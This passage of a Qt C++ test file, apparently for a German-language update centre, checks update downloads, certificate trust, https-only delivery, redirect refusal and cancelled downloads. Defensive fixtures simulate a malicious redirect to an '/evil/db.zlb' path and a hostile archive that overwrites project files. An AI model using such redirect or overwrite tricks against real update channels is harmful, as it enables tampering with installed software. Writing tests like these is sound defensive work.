#include <sys/time.h>
#include <QAction>
#include <QDir>
#include <QFile>
#include <QLabel>
#include <QPlainTextEdit>
#include <QProgressBar>
#include <QPushButton>
#include <QToolButton>
#include <QtTest>
#include <memory>

#include "DataFixture.h"
#include "DiskSpace.h"
#include "EngineDbCursors.h"
#include "EngineFarm.h"
#include "EngineListModel.h"
#include "Engines.h"
#include "ErrorOf.h"
#include "HptMod.h"
#include "HttpCli.h"
#include "IniFile.h"
#include "ProgramFolder.h"
#include "SaveSettings.h"
#include "TableDefs.h"
#include "TdbTable.h"
#include "TlsTunnel.h"
#include "Upd.h"
#include "UpdDelivery.h"
#include "UpdateLink.h"
#include "UplinkerRun.h"
#include "WaitFor.h"
#include "support/DeliveryBuilder.h"
#include "support/UpdFixture.h"

namespace {

const QByteArray kInfoPath = "/update_center/nv21veltro.htm";
const QString kNotOk = QString::fromUtf8("Vom Update-Server kam keine gültige Antwort.");

FarmResponse archiveAnswer(const QByteArray& bytes) {
  FarmResponse r;
  r.body = bytes;
  r.header("Content-Type", "application/octet-stream");
  return r;
}

// The data modules on a program folder with a small engine database, an
// update server on 127.0.0.1 and the update centre's window.
struct Centre {
  DataFixture data;
  EngineFarm farm;
  DeliveryBuilder delivery;
  std::unique_ptr<TUpdFrm> frm;
  QString db, program;

  explicit Centre(const QList<QPair<int, QString>>& engines = {{1, "Alpha"}, {2, "Beta"}}) {
    db = data.dbFolder();
    program = data.dir.path();
    UpdFixture::MakeLocalDatabase(db, engines);
    data.dir.write("DB/Date.txt", "20230101\r\n");
    data.dir.write("Uplinker", "old updater");
    QFile::setPermissions(program + "Uplinker",
                          QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    if (!data.start()) qFatal("data modules did not start");
    ProgramFolder::reset();
    ProgramSettings.FirstPreference = true;
    SetupUrl = farm.url(kInfoPath);
    SetupVersion = "NV21";
    SetupProg = "20030312";
    delivery.addEngine(10, "Alpha", {{"MchSta", "C"}, {"MchUrl", "http://delivered/alpha"}});
    delivery.addEngine(11, "Gamma", {{"MchSta", "C"}});
    delivery.addFieldLink(1, 11, "gamma-field", 3);
  }
  ~Centre() {
    frm.reset();
    ProgramSettings = TProgramSettings{};
  }
  void serveInfo(const QByteArray& page) { farm.on(kInfoPath, EngineFarm::html(page)); }
  void serveArchive(const QByteArray& stamp, const QByteArray& bytes) {
    farm.on("/update_center/dbNV21" + stamp + ".zlb", archiveAnswer(bytes));
  }
  TUpdFrm& open() {
    frm = std::make_unique<TUpdFrm>();
    frm->ClosePauseMs = 0;
    // The check's watchdog keeps the program's ticks (30 s): a busy machine
    // answers late; a test of the watchdog sets its own.
    frm->show();
    return *frm;
  }
  // Runs the check and waits until the window settled (closed, or idle
  // with its close button usable).
  void check() {
    if (!frm) open();
    frm->UpdBtn->click();
    QTRY_VERIFY_WITH_TIMEOUT(settled(), 20000);
  }
  bool settled() const {
    return !frm->isVisible() || (!frm->Busy() && !frm->Tim->isActive() && frm->HttpCli->isReady() &&
                                 frm->HttpCliUpd->isReady());
  }
  QStringList engineNames() const { return UpdFixture::EngineNames(db); }
  QStringList leftovers() const { return UpdFixture::Leftovers(db); }
  QStringList boxes() const { return data.dialogs.messages(); }
  bool cursorsOpen() const {
    return Data->MchTbl->active() && Data->LeqTbl->active() && Data->LpaTbl->active() && Data->CatTbl->active() &&
           HptDM->LngTbl->active() && !TEngineDbCursors::instance().Closed();
  }
};

// A delivery that brings a program release.
void addRelease(ZlbWriter& w) {
  w.add("Nuvasto", "#!new program", false);
  w.add("Uplinker", "new updater");
  w.add("NuvastoD.chm", "help");
  w.add("release21.html", "<html>notes</html>");
}

}  // namespace

class TestUpd : public QObject {
  Q_OBJECT
 private slots:
  void init() { UpdFixture::RoomyDisk(); }
  void windowAtCreation();
  void databaseUpdate();
  void noNewVersion_data();
  void noNewVersion();
  void programUpdate_data();
  void programUpdate();
  void untrustedCertificateRefused();
  void plainHttpDownloadsNothing();
  void relocatingUpdateServer_data();
  void relocatingUpdateServer();
  void categoryOverPlainHttp();
  void failingAndSilentServers_data();
  void failingAndSilentServers();
  void failedDownloads_data();
  void failedDownloads();
  void refusedDeliveries_data();
  void refusedDeliveries();
  void closeRefusedWhileBusy();
  void applyTakesNoCommand();
  void downloadCancelled_data();
  void downloadCancelled();
  void slowDownloadsEnd_data();
  void slowDownloadsEnd();
  void programUpdateWithoutProgramFile_data();
  void enginePageCountAfterUpdate();
  void stagingLeftoversRemoved_data();
  void stagingLeftoversRemoved();
  void programUpdateWithoutProgramFile();
  void categoryMode_data();
  void categoryMode();
  void usableAfterCancelOrFailure_data();
  void usableAfterCancelOrFailure();
  void programUpdateNotOfferedAgain_data();
  void programUpdateNotOfferedAgain();
  void databaseDeliveryBringsEngineTablesOnly_data();
  void databaseDeliveryBringsEngineTablesOnly();
  void loopbackNeverThroughProxy_data();
  void loopbackNeverThroughProxy();
  void categoryExtensionWithAForeignTable();
  void refusedDeliveryInstallsNothing_data();
  void refusedDeliveryInstallsNothing();
  void deliveryStampChecked_data();
  void deliveryStampChecked();
  void twoDeliveriesAfterAUserDeletion();
  void switchedOnSelectionKept();
};

void TestUpd::windowAtCreation() {
  Centre c;
  TUpdFrm& f = c.open();
  QCOMPARE(f.objectName(), QString("UpdFrm"));
  QCOMPARE(f.windowTitle(), QString::fromUtf8("Nuvasto® - Update-Center"));
  QCOMPARE(f.lblStatus->text(), QString("...."));
  QVERIFY(!f.CompareBtn->isEnabled());
  QVERIFY(f.UpdBtn->isEnabled());
  QVERIFY(!f.Animate->isVisible());
  QVERIFY(f.InfoMem->isVisible());
  QVERIFY(!f.CategoryMode);
  for (const char* name : {"InfoMem", "Animate", "UpdBtn", "lblStatus", "CompareBtn", "CanBtn", "BitBtn1",
                           "ProgressBar", "ProgressBar1", "Tim", "HttpCli", "HttpCliUpd", "HttpCliCat"})
    QVERIFY2(f.findChild<QObject*>(name), name);
}

// The whole database update: the requests, the questions, the backup, the
// merge, the stamp, the engine list, and nothing left behind.
void TestUpd::databaseUpdate() {
  Centre c;
  // The engine list with its cursors, registered as the main window does.
  TfrmSuchmaschinen list;
  TEngineDbCursors::instance().Add(list.MchTbl, TEngineDbCursors::EngineList);
  TEngineDbCursors::instance().Add(list.MchSelTbl, TEngineDbCursors::EngineList);
  QCOMPARE(list.GridModel->rowCount(), 2);

  c.serveInfo("prog.zip=20030312\r\ndb.zlb=20240105\r\n<html><body>Update</body></html>");
  c.serveArchive("20240105", c.delivery.build());
  const QByteArray mchBefore = c.data.dir.read("DB/Mch.dat");
  c.data.dialogs.answer(ModalResult::Yes);  // Request5
  c.check();

  QVERIFY2(c.boxes().size() == 1, qPrintable(c.boxes().join(" | ")));
  QVERIFY(c.boxes().first().startsWith(QString::fromUtf8("Datenbank - Update (Suchmaschinen) verfügbar.")));
  QTRY_VERIFY2(!c.frm->isVisible(), qPrintable(c.frm->lblStatus->text()));
  QVERIFY(!c.frm->ProgramUpdatePending);
  QCOMPARE(c.frm->lblStatus->text(), QString("Fertig!"));
  QCOMPARE(c.frm->ProgressBar->value(), 100);

  // Two requests, each a plain GET with the update centre's agent and accept list.
  const QList<FarmRequest> log = c.farm.requests();
  QCOMPARE(log.size(), 2);
  QCOMPARE(log[0].path, kInfoPath);
  QCOMPARE(log[1].path, QByteArray("/update_center/dbNV2120240105.zlb"));
  for (const FarmRequest& r : log) {
    QCOMPARE(r.method, QByteArray("GET"));
    QCOMPARE(r.header("User-Agent"), QByteArray("Mozilla/3.0 (compatible)"));
    QCOMPARE(r.header("Accept"), QByteArray("image/gif, image/x-xbitmap, image/jpeg, image/pjpeg, */*"));
  }

  QCOMPARE(c.engineNames(), (QStringList{"Alpha", "Beta", "Gamma"}));
  QCOMPARE(c.data.dir.read("DB/Backup/Mch.dat"), mchBefore);
  QCOMPARE(c.data.dir.read("DB/Date.txt"), QByteArray("20240105\r\n"));
  QCOMPARE(DbDate, QString("20240105"));
  QCOMPARE(c.leftovers(), QStringList());
  QVERIFY(c.cursorsOpen());
  // The engine list shows the merged rows.
  QVERIFY(list.MchTbl->active());
  QCOMPARE(list.GridModel->rowCount(), 3);
  QStringList shown;
  for (int r = 0; r < 3; ++r)
    shown << list.GridModel->data(list.GridModel->index(r, TEngineListModel::colName)).toString();
  QCOMPARE(shown, (QStringList{"Alpha", "Beta", "Gamma"}));
}

void TestUpd::noNewVersion_data() {
  QTest::addColumn<QByteArray>("page");
  QTest::addColumn<QStringList>("boxes");
  QTest::addColumn<QString>("prog");
  QTest::newRow("nothing newer") << QByteArray("prog.zip=20030312 db.zlb=20230101") << QStringList{"Keine neue Version verfügbar"}
                                 << "20030312";
  QTest::newRow("no program stamp: silent") << QByteArray("hello") << QStringList() << "";
  QTest::newRow("older stamps") << QByteArray("prog.zip=20020101 db.zlb=20220101")
                                << QStringList{"Keine neue Version verfügbar"} << "20020101";
  QTest::newRow("database stamp before the program's")
      << QByteArray("db.zlb=20990101 prog.zip=20030312") << QStringList{"Keine neue Version verfügbar"}
      << "20030312";
  QTest::newRow("stamps that are no digits") << QByteArray("prog.zip=2099x101 db.zlb=2099-01-") << QStringList()
                                             << "";
}

void TestUpd::noNewVersion() {
  QFETCH(QByteArray, page);
  QFETCH(QStringList, boxes);
  QFETCH(QString, prog);
  Centre c;
  c.serveInfo(page);
  const auto before = UpdFixture::Digest(c.program);
  c.check();
  QCOMPARE(c.boxes(), boxes);
  QCOMPARE(c.frm->ProgStamp, prog);
  QVERIFY(c.frm->isVisible());
  QVERIFY(!c.frm->CompareBtn->isEnabled());
  QVERIFY(!c.frm->UpdBtn->isEnabled());
  QCOMPARE(c.farm.count(), 1);
  { const auto after = UpdFixture::Digest(c.program); QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after))); }
}

// A program release is installed over https with the certificate checked
// and from a loopback address; the database update may come with it.
void TestUpd::programUpdate_data() {
  QTest::addColumn<bool>("https");
  QTest::addColumn<bool>("withDatabase");
  QTest::newRow("https") << true << false;
  QTest::newRow("https with database") << true << true;
  QTest::newRow("loopback http") << false << false;
}

void TestUpd::programUpdate() {
  QFETCH(bool, https);
  QFETCH(bool, withDatabase);
  Centre c;
  const TestCertificate cert = TestCertificate::make();
  QVERIFY(!cert.isNull());
  TlsTunnel tunnel(c.farm.port(), cert);
  TrustCertificate trust(cert.certificate);
  if (https) SetupUrl = tunnel.url(kInfoPath);
  c.serveInfo("prog.zip=20240201\r\ndb.zlb=20240105\r\n");
  ZlbWriter w = c.delivery.writer();
  addRelease(w);
  c.serveArchive("20240105", w.build());
  c.data.dialogs.answer(ModalResult::Yes);                                          // Request4
  c.data.dialogs.answer(withDatabase ? ModalResult::Yes : ModalResult::No);  // Request5
  c.check();

  QVERIFY2(c.boxes().size() == 2, qPrintable(c.boxes().join(" | ")));
  QVERIFY(c.boxes()[0].startsWith("Programm - Update"));
  QTRY_VERIFY2(!c.frm->isVisible(), qPrintable(c.frm->lblStatus->text()));
  QVERIFY(c.frm->ProgramUpdatePending);
  QCOMPARE(c.data.dir.read("DB/Nuvasto"), QByteArray("#!new program"));
  QVERIFY(QFile::exists(c.db + "NuvastoD.chm"));
  QVERIFY(QFile::exists(c.db + "release21.html"));
  QCOMPARE(c.data.dir.read("Uplinker"), QByteArray("new updater"));
  QCOMPARE(QFile::permissions(c.program + "Uplinker") & 0x0FFF,
           QFileDevice::ReadUser | QFileDevice::WriteUser | QFileDevice::ExeUser);
  QVERIFY(!QFile::exists(c.db + "Uplinker"));
  QCOMPARE(c.engineNames().contains("Gamma"), withDatabase);
  QCOMPARE(c.data.dir.read("DB/Date.txt"), withDatabase ? QByteArray("20240105\r\n") : QByteArray("20230101\r\n"));
  QCOMPARE(c.leftovers(), QStringList());
  QVERIFY(c.cursorsOpen());
  QCOMPARE(c.farm.requestsTo("/update_center/dbNV2120240105.zlb").size(), 1);
}

void TestUpd::untrustedCertificateRefused() {
  Centre c;
  const TestCertificate cert = TestCertificate::make();
  QVERIFY(!cert.isNull());
  TlsTunnel tunnel(c.farm.port(), cert);
  SetupUrl = tunnel.url(kInfoPath);
  c.serveInfo("prog.zip=20240201\r\ndb.zlb=20240105\r\n");
  const auto before = UpdFixture::Digest(c.program);
  c.check();
  QCOMPARE(c.boxes().size(), 1);
  QVERIFY(c.boxes().first().startsWith(kNotOk));
  QCOMPARE(c.farm.count(), 0);  // nothing passed the handshake
  QVERIFY(c.frm->UpdBtn->isEnabled());
  { const auto after = UpdFixture::Digest(c.program); QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after))); }
}

// Over plain http from another host (here through the proxy of the
// settings) neither the program release nor the database update is
// downloaded: a delivered engine table would change where every project's
// data goes. A box says why.
void TestUpd::plainHttpDownloadsNothing() {
  Centre c;
  ProgramSettings.Proxy = "127.0.0.1";
  ProgramSettings.Proxyport = QString::number(c.farm.port());
  SetupUrl = "http://update.nuvasto.test" + QString::fromLatin1(kInfoPath);
  c.serveInfo("prog.zip=20240201\r\ndb.zlb=20240105\r\n");
  ZlbWriter w = c.delivery.writer();
  addRelease(w);
  c.serveArchive("20240105", w.build());
  const auto before = UpdFixture::Digest(c.program);
  c.check();
  QCOMPARE(c.boxes().size(), 1);
  QVERIFY(c.boxes()[0].contains("https"));
  QVERIFY(c.boxes()[0].contains(QString::fromUtf8("nichts heruntergeladen")));
  QVERIFY(!c.frm->ProgramUpdatePending);
  QVERIFY(!c.frm->CompareBtn->isEnabled());
  QVERIFY(!c.engineNames().contains("Gamma"));
  {
    const auto after = UpdFixture::Digest(c.program);
    QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
  }
  // Only the information page was asked for, through the proxy.
  QCOMPARE(c.farm.requests().size(), 1);
  QVERIFY(c.farm.requests()[0].target.startsWith("http://update.nuvasto.test/update_center/nv21"));
  // Starting the download by hand is refused the same way.
  c.frm->CompareBtnClick();
  QCOMPARE(c.boxes().size(), 2);
  QVERIFY(c.boxes()[1].contains("https"));
  QCOMPARE(c.farm.requests().size(), 1);
}

// The trust of a source follows the configured address: a relocation to
// another scheme, host or port is not followed, neither for the information page
// nor for the delivery; one on the same host is.
void TestUpd::relocatingUpdateServer_data() {
  QTest::addColumn<QString>("configured");    // "loopback" or "plain" (another host, through the proxy)
  QTest::addColumn<QByteArray>("movedPath");  // the path that relocates
  QTest::addColumn<QString>("target");        // where to; "%1" is the farm's port
  QTest::addColumn<bool>("followed");
  const QByteArray archive = "/update_center/dbNV2120240105.zlb";
  QTest::newRow("plain info page to https")
      << "plain" << kInfoPath << "https://update.nuvasto.test/update_center/nv21veltro.htm" << false;
  QTest::newRow("info page to another host")
      << "loopback" << kInfoPath << "http://localhost:%1/update_center/nv21veltro.htm" << false;
  QTest::newRow("delivery to another host")
      << "loopback" << archive << "http://localhost:%1/evil/db.zlb" << false;
  QTest::newRow("delivery to another scheme")
      << "loopback" << archive << "https://127.0.0.1:%1/evil/db.zlb" << false;
  QTest::newRow("delivery to another port of the same host")
      << "loopback" << archive << "http://127.0.0.1:1/evil/db.zlb" << false;
  QTest::newRow("delivery on the same host") << "loopback" << archive << "/moved/db.zlb" << true;
}

void TestUpd::relocatingUpdateServer() {
  QFETCH(QString, configured);
  QFETCH(QByteArray, movedPath);
  QFETCH(QString, target);
  QFETCH(bool, followed);
  Centre c;
  if (configured == "plain") {
    ProgramSettings.Proxy = "127.0.0.1";
    ProgramSettings.Proxyport = QString::number(c.farm.port());
    SetupUrl = "http://update.nuvasto.test" + QString::fromLatin1(kInfoPath);
  }
  const QByteArray location = (target.contains("%1") ? target.arg(c.farm.port()) : target).toLatin1();
  ZlbWriter w = c.delivery.writer();
  addRelease(w);
  const QByteArray release = w.build();
  c.serveInfo("prog.zip=20240201\r\ndb.zlb=20240105\r\n");
  c.serveArchive("20240105", release);
  c.farm.on(movedPath, EngineFarm::redirect(location));
  c.farm.on("/evil/db.zlb", archiveAnswer(release));
  c.farm.on("/moved/db.zlb", archiveAnswer(release));
  const auto before = UpdFixture::Digest(c.program);
  c.data.dialogs.answer(ModalResult::Yes);  // Request4
  c.data.dialogs.answer(ModalResult::Yes);  // Request5
  c.check();
  if (followed) {
    QTRY_VERIFY2(!c.frm->isVisible(), qPrintable(c.frm->lblStatus->text()));
    QVERIFY(c.frm->ProgramUpdatePending);
    QVERIFY(c.engineNames().contains("Gamma"));
    QCOMPARE(c.farm.requestsTo("/moved/db.zlb").size(), 1);
    return;
  }
  QVERIFY(!c.boxes().isEmpty());
  QVERIFY2(c.boxes().last().startsWith(kNotOk), qPrintable(c.boxes().join(" | ")));
  QVERIFY(c.boxes().last().contains(QString::fromUtf8("Umleitung")));
  QVERIFY(!c.frm->ProgramUpdatePending);
  QCOMPARE(c.farm.requestsTo("/evil/db.zlb").size(), 0);
  QVERIFY(!c.engineNames().contains("Gamma"));
  QCOMPARE(c.leftovers(), QStringList());
  {
    const auto after = UpdFixture::Digest(c.program);
    QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
  }
}

// The category extension asks for the same trust; over plain http a box
// says why and nothing is fetched.
void TestUpd::categoryOverPlainHttp() {
  Centre c;
  ProgramSettings.Proxy = "127.0.0.1";
  ProgramSettings.Proxyport = QString::number(c.farm.port());
  SetupUrl = "http://update.nuvasto.test" + QString::fromLatin1(kInfoPath);
  c.farm.on("/update_center/dbExtension21.zlb", archiveAnswer(QByteArray("x")));
  const auto before = UpdFixture::Digest(c.db);
  TUpdateCentre& centre = ProgramUpdateCentre();
  centre.Prepare = [](TUpdFrm& f) { f.CategoryPauseMs = 10; };
  bool pending = true;
  QVERIFY(centre.Show(nullptr, true, &pending));
  centre.Prepare = nullptr;
  QVERIFY(!pending);
  QCOMPARE(c.boxes().size(), 1);
  QVERIFY(c.boxes()[0].contains("https"));
  QCOMPARE(c.farm.count(), 0);
  {
    const auto after = UpdFixture::Digest(c.db);
    QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
  }
}

void TestUpd::failingAndSilentServers_data() {
  QTest::addColumn<QString>("server");
  QTest::newRow("not found") << "404";
  QTest::newRow("server error") << "500";
  QTest::newRow("connection refused") << "refused";
  QTest::newRow("dropped connection") << "drop";
  QTest::newRow("silent") << "silent";
  QTest::newRow("no web address") << "ftp";
}

void TestUpd::failingAndSilentServers() {
  QFETCH(QString, server);
  Centre c;
  if (server == "404" || server == "500")
    c.farm.on(kInfoPath, EngineFarm::status(server.toInt()));
  else if (server == "refused")
    SetupUrl = EngineFarm::refusedUrl(kInfoPath);
  else if (server == "drop")
    c.farm.on(kInfoPath, EngineFarm::dropConnection());
  else if (server == "silent")
    c.farm.on(kInfoPath, EngineFarm::neverAnswer());
  else
    SetupUrl = "ftp://127.0.0.1/update_center/nv21veltro.htm";
  TUpdFrm& f = c.open();
  f.CheckSeconds = 4;
  f.TickMs = 40;
  const QString caption = f.UpdBtn->text();
  QStringList captions;
  QTimer spy;
  connect(&spy, &QTimer::timeout, [&] {
    if (!captions.contains(f.UpdBtn->text())) captions << f.UpdBtn->text();
  });
  spy.start(5);
  c.check();
  QCOMPARE(c.boxes().size(), 1);
  QVERIFY(c.boxes().first().startsWith(kNotOk));
  QVERIFY(f.UpdBtn->isEnabled());
  QCOMPARE(f.UpdBtn->text(), caption);
  QCOMPARE(f.ProgressBar->value(), 0);
  QVERIFY(!f.CompareBtn->isEnabled());
  QVERIFY(QApplication::overrideCursor() == nullptr);
  if (server == "silent") {
    // The countdown showed in the caption.
    QVERIFY2(captions.contains(caption + " 1 Sek."), qPrintable(captions.join("|")));
    QVERIFY(f.HttpCli->isReady());
  }
  // A second check works.
  c.serveInfo("prog.zip=20030312 db.zlb=20230101");
  SetupUrl = c.farm.url(kInfoPath);
  c.check();
  QCOMPARE(c.boxes().size(), 2);
}

void TestUpd::failedDownloads_data() {
  QTest::addColumn<QString>("kind");
  QTest::addColumn<QString>("detail");
  QTest::newRow("not found") << "404" << "HTTP 404";
  QTest::newRow("cut off") << "cut" << "dbNV2120240105.zlb";
  QTest::newRow("too large") << "large" << QString::fromUtf8("größer als erlaubt");
  QTest::newRow("too large, unannounced") << "chunked" << QString::fromUtf8("größer als erlaubt");
  QTest::newRow("no room on the disk") << "disk" << "nicht genug Platz";
  QTest::newRow("silent") << "silent" << "sendet seit";
}

void TestUpd::failedDownloads() {
  QFETCH(QString, kind);
  QFETCH(QString, detail);
  Centre c;
  c.serveInfo("prog.zip=20240201 db.zlb=20240105");
  const QByteArray archive = c.delivery.build();
  const QByteArray path = "/update_center/dbNV2120240105.zlb";
  if (kind == "404") c.farm.on(path, EngineFarm::status(404));
  if (kind == "cut") c.farm.on(path, EngineFarm::cut(archive, archive.size() / 2));
  if (kind == "large" || kind == "disk") c.farm.on(path, archiveAnswer(archive));
  if (kind == "chunked") c.farm.on(path, EngineFarm::chunked(archive, 1000));
  if (kind == "silent") c.farm.on(path, EngineFarm::neverAnswer());
  if (kind == "disk")
    SetDiskSpaceProbe([](const QString&) { return TDiskSpaceInfo{1e9, 1e6}; });
  TUpdFrm& f = c.open();
  f.MaxDownloadBytes = (kind == "large" || kind == "chunked") ? 2000 : f.MaxDownloadBytes;
  if (kind == "silent") f.DownloadIdleMs = 300;  // the others end by themselves
  const auto before = UpdFixture::Digest(c.program);
  c.data.dialogs.answer(ModalResult::Yes);  // Request4
  c.data.dialogs.answer(ModalResult::Yes);  // Request5
  c.check();
  UpdFixture::RoomyDisk();
  QCOMPARE(c.boxes().size(), 3);
  QVERIFY(c.boxes()[2].startsWith(kNotOk));
  QVERIFY2(c.boxes()[2].contains(detail), qPrintable(c.boxes()[2]));
  QVERIFY(f.isVisible());
  QVERIFY(f.CanBtn->isEnabled());
  QVERIFY(!f.CompareBtn->isEnabled());
  QCOMPARE(f.lblStatus->text(), QString("Abbruch....!"));
  QVERIFY(!f.ProgramUpdatePending && !f.ProgramUpdateWanted && !f.DbUpdateWanted);
  const auto after = UpdFixture::Digest(c.program);
  QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
  QVERIFY(c.cursorsOpen());
  f.CanBtn->click();
  QVERIFY(!f.isVisible());
}

// An incomplete, a corrupt and a hostile delivery each leave every file as
// it was, reopen every cursor and leave the close button usable.
void TestUpd::refusedDeliveries_data() {
  QTest::addColumn<QString>("kind");
  QTest::addColumn<QString>("box");
  QTest::addColumn<QString>("detail");
  QTest::newRow("incomplete") << "incomplete" << QString::fromUtf8("Unvollständiger Download.") << "Veltro_Mch.dat";
  QTest::newRow("other columns") << "columns" << QString::fromUtf8("Unvollständiger Download.") << "andere Felder";
  QTest::newRow("corrupt") << "corrupt" << "Das Update wurde abgebrochen" << "Die Archivdatei ist beschädigt";
  QTest::newRow("hostile") << "hostile" << "Das Update wurde abgebrochen" << "Prj.dat";
  QTest::newRow("plain engine table")
      << "plain" << QString::fromUtf8("Unvollständiger Download.") << "Mch.dat";
}

void TestUpd::refusedDeliveries() {
  QFETCH(QString, kind);
  QFETCH(QString, box);
  QFETCH(QString, detail);
  Centre c;
  if (kind == "incomplete") c.delivery.omit << "Veltro_Mch.dat";
  if (kind == "columns") c.delivery.extraColumns << qMakePair(QString("Veltro_Mch.dat"), QString("MchNew"));
  ZlbWriter w = c.delivery.writer();
  if (kind == "corrupt") w.breakCrc = true;
  if (kind == "hostile") w.add("Prj.dat", "replaced projects");
  if (kind == "plain")
    w.add("Mch.dat", DeliveryBuilder::makeTable(TableDefs::engines(), "MchInd",
                                                {{{"MchInd", 1}, {"MchNam", "Delivered only"}}}));
  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
  c.serveArchive("20240105", w.build());
  const auto before = UpdFixture::Digest(c.program);
  c.data.dialogs.answer(ModalResult::Yes);
  c.check();
  QCOMPARE(c.boxes().size(), 2);
  QVERIFY2(c.boxes()[1].startsWith(box), qPrintable(c.boxes()[1]));
  QVERIFY2(c.boxes()[1].contains(detail), qPrintable(c.boxes()[1]));
  QCOMPARE(c.frm->lblStatus->text(), QString("Abbruch....!"));
  QVERIFY(c.frm->isVisible());
  QVERIFY(c.frm->CanBtn->isEnabled());
  QCOMPARE(DbDate, QString("20230101"));
  const auto after = UpdFixture::Digest(c.program);
  QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
  QVERIFY(c.cursorsOpen());
  QCOMPARE(Data->MchTbl->recordCount(), 2);
  c.frm->CanBtn->click();
  QVERIFY(!c.frm->isVisible());
}

// While the delivery comes, closing the window in any way asks whether to
// cancel the download; declined, the download goes on to the end.
void TestUpd::closeRefusedWhileBusy() {
  Centre c;
  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
  const QByteArray archive = c.delivery.build();
  c.farm.on("/update_center/dbNV2120240105.zlb", EngineFarm::trickle(archive, archive.size() / 8 + 1, 150));
  TUpdFrm& f = c.open();
  c.data.dialogs.answer(ModalResult::Yes);
  f.UpdBtn->click();
  QTRY_VERIFY(f.Busy());
  QVERIFY(!f.CanBtn->isEnabled());
  QVERIFY(f.Animate->isVisible());
  QVERIFY(f.CancelDlBtn->isVisible());
  QVERIFY(!f.InfoMem->isVisible());
  c.data.dialogs.answer(ModalResult::No);
  c.data.dialogs.answer(ModalResult::No);
  c.data.dialogs.answer(ModalResult::No);
  f.close();
  QVERIFY(f.isVisible());
  f.reject();
  QVERIFY(f.isVisible());
  QTest::keyClick(&f, Qt::Key_Escape);
  QVERIFY(f.isVisible());
  f.CanBtnClick();
  QVERIFY(f.isVisible());
  QTRY_VERIFY_WITH_TIMEOUT(!f.isVisible(), 20000);
  QVERIFY(c.engineNames().contains("Gamma"));
  const QStringList boxes = c.boxes();
  QCOMPARE(boxes.size(), 4);
  for (int i = 1; i < 4; ++i) QVERIFY2(boxes[i].contains("abbrechen"), qPrintable(boxes[i]));
}

// While the delivery is applied the window passes through the event loop
// to stay painted; nothing the user does there reaches the apply: the
// window's buttons, Escape and its close are refused, and the apply ends
// as it would have.
void TestUpd::applyTakesNoCommand() {
  Centre c;
  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
  c.serveArchive("20240105", c.delivery.build());
  TUpdFrm& f = c.open();
  c.data.dialogs.answer(ModalResult::Yes);
  QStringList tried;
  QTimer look;
  look.setInterval(0);
  QObject::connect(&look, &QTimer::timeout, [&] {
    // Busy without a download: the delivery is being applied.
    if (!tried.isEmpty() || !f.Busy() || f.Downloading()) return;
    tried << f.lblStatus->text();
    f.close();
    f.reject();
    QTest::keyClick(&f, Qt::Key_Escape);
    f.CanBtnClick();
    f.UpdBtn->click();
    f.CompareBtn->click();
    tried << (f.isVisible() ? "open" : "closed") << (f.Busy() ? "busy" : "idle");
  });
  look.start();
  f.UpdBtn->click();
  QTRY_VERIFY_WITH_TIMEOUT(!f.isVisible(), 20000);
  look.stop();
  QCOMPARE(tried.size(), 3);
  QCOMPARE(tried.mid(1), (QStringList{"open", "busy"}));
  QCOMPARE(f.lblStatus->text(), QString("Fertig!"));
  QVERIFY(c.engineNames().contains("Gamma"));
  QCOMPARE(c.farm.requests().size(), 2);
}

// A download the user cancels, by the button or by closing the window, ends
// at once and leaves every file as it was; the progress bar showed the bytes
// that had come.
void TestUpd::downloadCancelled_data() {
  QTest::addColumn<QString>("how");
  QTest::addColumn<bool>("windowStays");
  QTest::newRow("cancel button") << "button" << true;
  QTest::newRow("window closed, cancel confirmed") << "close" << false;
  QTest::newRow("escape, cancel confirmed") << "escape" << false;
  QTest::newRow("close declined, then the button") << "declined" << true;
}

void TestUpd::downloadCancelled() {
  QFETCH(QString, how);
  QFETCH(bool, windowStays);
  Centre c;
  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
  const QByteArray archive = c.delivery.build();
  // A little at a time, as a stuck server sends.
  c.farm.on("/update_center/dbNV2120240105.zlb", EngineFarm::trickle(archive, 64, 100));
  TUpdFrm& f = c.open();
  const auto before = UpdFixture::Digest(c.program);
  c.data.dialogs.answer(ModalResult::Yes);  // Request5
  f.UpdBtn->click();
  QTRY_VERIFY(f.Downloading());
  QTRY_VERIFY(f.ProgressBar1->value() > 0);
  QVERIFY(f.ProgressBar1->value() < f.ProgressBar1->maximum());
  QVERIFY(f.CancelDlBtn->isVisible() && f.CancelDlBtn->isEnabled());
  // A picture of the window while the bytes come, for a look by eye.
  if (const QByteArray shot = qgetenv("NUVA_UPD_SHOT"); !shot.isEmpty() && how == "button")
    f.grab().save(QString::fromLocal8Bit(shot));
  if (how == "button") {
    f.CancelDlBtn->click();
  } else if (how == "close") {
    c.data.dialogs.answer(ModalResult::Yes);
    f.close();
  } else if (how == "escape") {
    c.data.dialogs.answer(ModalResult::Yes);
    QTest::keyClick(&f, Qt::Key_Escape);
  } else {
    c.data.dialogs.answer(ModalResult::No);
    f.close();
    QVERIFY(f.isVisible());
    QVERIFY(f.Downloading());
    f.CancelDlBtn->click();
  }
  // At once, not when the server is done.
  QVERIFY(!f.Busy());
  QVERIFY(!f.Downloading());
  QCOMPARE(f.isVisible(), windowStays);
  if (windowStays) {
    QCOMPARE(f.lblStatus->text(), QString("Download abgebrochen."));
    QVERIFY(f.CanBtn->isEnabled());
    QVERIFY(!f.CancelDlBtn->isVisible());
    QVERIFY(!f.Animate->isVisible());
  }
  QTRY_VERIFY(f.HttpCliUpd->isReady());
  QCOMPARE(c.data.dialogs.unanswered(), 0);
  // No box beyond the question(s): the user knows what he did.
  for (const QString& b : c.boxes()) QVERIFY2(!b.startsWith(kNotOk), qPrintable(b));
  QVERIFY(!f.ProgramUpdatePending);
  // The client is ready: no late end of the request can come; what it had
  // queued is delivered by now.
  QVERIFY(deliverPosted());
  const auto after = UpdFixture::Digest(c.program);
  QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
  QCOMPARE(c.leftovers(), QStringList());
